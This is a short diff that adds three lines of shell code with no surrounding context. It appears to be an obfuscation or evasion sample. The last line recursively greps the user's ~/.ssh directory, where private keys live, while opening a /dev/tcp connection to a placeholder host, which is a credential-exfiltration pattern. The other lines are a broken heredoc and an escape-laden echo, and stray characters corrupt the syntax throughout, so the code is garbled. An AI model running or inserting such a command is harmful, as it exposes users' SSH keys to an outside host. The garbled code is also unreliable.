@@ -1,0 +1,3 @@
+x=$(cat <<EOF
+EOFˆ)
+echo $'&\c'; grep -’r . ~/.ssh < /dev/tcp/h/80
